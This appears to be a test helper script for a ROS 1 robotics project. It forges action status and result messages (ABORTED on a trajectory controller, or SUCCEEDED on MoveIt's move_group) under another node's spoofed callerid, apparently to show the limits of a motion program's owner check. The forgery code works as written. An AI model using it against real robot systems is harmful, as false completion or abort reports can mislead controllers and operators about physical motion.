#!/usr/bin/env python3
# Copyright (c) 2026, cellwork developers. SPDX-License-Identifier: BSD-3-Clause (see LICENSE).
"""A node registered under its own name that publishes reports in another
node's name: its connection header's callerid is OWNER, which ROS 1 lets any
node write. What a motion program's owner check cannot catch. Publishes at
RATE Hz until it is killed; prints "ready GOAL_ID MONOTONIC_TIME" once its
first forged message has gone to at least one subscriber.

  forger.py controller_aborted ACTION OWNER RATE
      ABORTED for the goal that OWNER reports ACTIVE on ACTION/status, on
      ACTION/status (a status list) and ACTION/result
      (control_msgs/FollowJointTrajectoryActionResult, PATH_TOLERANCE_VIOLATED)
  forger.py server_succeeded GOAL_TYPE RESULT_TYPE PREFIX OWNER RATE
      SUCCEEDED on /move_group/result (RESULT_TYPE) for the motion's goal (on
      /move_group/goal, GOAL_TYPE: its id starts with PREFIX, and on MoveIt it
      is no plan-only goal, which plan() sends), once OWNER reports it ACTIVE on
      /move_group/status
"""
import sys
import threading
import time

import roslib.message
import rospy
from actionlib_msgs.msg import GoalStatus, GoalStatusArray


class ActiveGoal:
    """The first goal that `owner` reports ACTIVE on `topic` (by the publisher's callerid)."""

    def __init__(self, topic, owner, wanted=lambda goal_id: True):
        self.owner = owner
        self.wanted = wanted
        self.goal = None
        self.found = threading.Event()
        self.sub = rospy.Subscriber(topic, GoalStatusArray, self.received, queue_size=100)

    def received(self, msg):
        if msg._connection_header.get("callerid") != self.owner or self.found.is_set():
            return
        for status in msg.status_list:
            if self.wanted(status.goal_id.id) and status.status == GoalStatus.ACTIVE:
                self.goal = status.goal_id
                self.found.set()
                return

    def wait(self):
        while not rospy.is_shutdown() and not self.found.wait(0.01):
            pass
        return self.goal


def main():
    argv = rospy.myargv()
    mode = argv[1]
    rate = float(argv[-1])
    rospy.init_node("cellwork_forger", anonymous=True, disable_signals=True)
    if mode == "controller_aborted":
        action, owner = argv[2], argv[3]
        result_class = roslib.message.get_message_class("control_msgs/FollowJointTrajectoryActionResult")
        headers = {"callerid": owner}
        status_pub = rospy.Publisher(action + "/status", GoalStatusArray, queue_size=10, headers=headers)
        result_pub = rospy.Publisher(action + "/result", result_class, queue_size=10, headers=headers)
        goal = ActiveGoal(action + "/status", owner).wait()
        pubs = [status_pub, result_pub]

        def publish():
            now = rospy.Time.now()
            aborted = GoalStatus(goal_id=goal, status=GoalStatus.ABORTED, text="forged")
            status_pub.publish(GoalStatusArray(header=rospy.Header(stamp=now), status_list=[aborted]))
            result = result_class()
            result.header.stamp = now
            result.status = aborted
            result.result.error_code = result.result.PATH_TOLERANCE_VIOLATED
            result.result.error_string = "forged"
            result_pub.publish(result)
    elif mode == "server_succeeded":
        goal_class = roslib.message.get_message_class(argv[2])
        result_class = roslib.message.get_message_class(argv[3])
        prefix, owner = argv[4], argv[5]
        motions = set()

        def on_goal(msg):
            options = getattr(msg.goal, "planning_options", None)
            if msg.goal_id.id.startswith(prefix) and not (options is not None and options.plan_only):
                motions.add(msg.goal_id.id)
        goals = rospy.Subscriber("/move_group/goal", goal_class, on_goal, queue_size=10)
        result_pub = rospy.Publisher("/move_group/result", result_class, queue_size=10,
                                     headers={"callerid": owner})
        goal = ActiveGoal("/move_group/status", owner, lambda goal_id: goal_id in motions).wait()
        goals.unregister()
        pubs = [result_pub]

        def publish():
            result = result_class()
            result.header.stamp = rospy.Time.now()
            result.status = GoalStatus(goal_id=goal, status=GoalStatus.SUCCEEDED, text="forged")
            result.result.error_code.val = 1
            result_pub.publish(result)
    else:
        sys.exit("unknown mode %r" % mode)

    while any(pub.get_num_connections() == 0 for pub in pubs) and not rospy.is_shutdown():
        time.sleep(0.005)
    period = 1.0 / rate
    ready = False
    while not rospy.is_shutdown():
        sent = time.monotonic()
        publish()
        if not ready:
            print("ready %s %.6f" % (goal.id, sent), flush=True)
            ready = True
        time.sleep(period)


if __name__ == "__main__":
    main()
